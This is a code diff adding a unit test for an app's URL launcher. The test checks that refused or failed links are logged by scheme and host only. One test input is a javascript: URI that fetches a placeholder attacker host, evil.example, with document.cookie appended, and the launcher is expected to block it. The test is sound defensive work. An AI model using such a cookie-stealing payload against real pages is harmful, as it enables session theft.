@@ -5,6 +5,7 @@ import type { UrlLauncherPort } from '../../core/platform/url_launcher_port';
 import { AppUtils } from './app_utils';
 import { initTestLocalization } from './localization_test_support';
 import { UrlAllowList } from './url_allow_list';
+import { LogUtil } from '../../domain/log_util';
 
 const colors = new AppLightColors();
 const RED = colors.primaryRed.argb;
@@ -213,6 +214,28 @@ describe('launchers and the URL allow-list', () => {
     expect(await AppUtils.launchUri('mailto:help@example.com')).toBe(false);
     expect(await AppUtils.launchUri('https://example.com')).toBe(true);
     expect(launched).toEqual(['https://example.com']);
+  });
+
+  it('logs a refused or failed link by its scheme and host only', async () => {
+    const lines: string[] = [];
+    LogUtil.setSink((_tag, data) => lines.push(String(data)));
+    await AppUtils.launchUri('javascript:fetch("https://evil.example/?c="+document.cookie)');
+    await AppUtils.launchUri('intent://scan/secret-code#Intent;end');
+    PlatformServices.install({
+      urlLauncher: {
+        canLaunch: async () => true,
+        launch: async () => {
+          throw new Error('no app');
+        },
+      },
+    });
+    await AppUtils.launchUri('https://link.example.com/verify?code=123456');
+    LogUtil.setSink(undefined);
+    expect(lines).toEqual([
+      'unable to launch javascript:, error: scheme not allowed',
+      'unable to launch intent://scan, error: scheme not allowed',
+      'unable to launch https://link.example.com, error: no app',
+    ]);
   });
 
   it('callNumber adds one "+" only and keeps the number in the path; launchApp falls back to the store link', async () => {
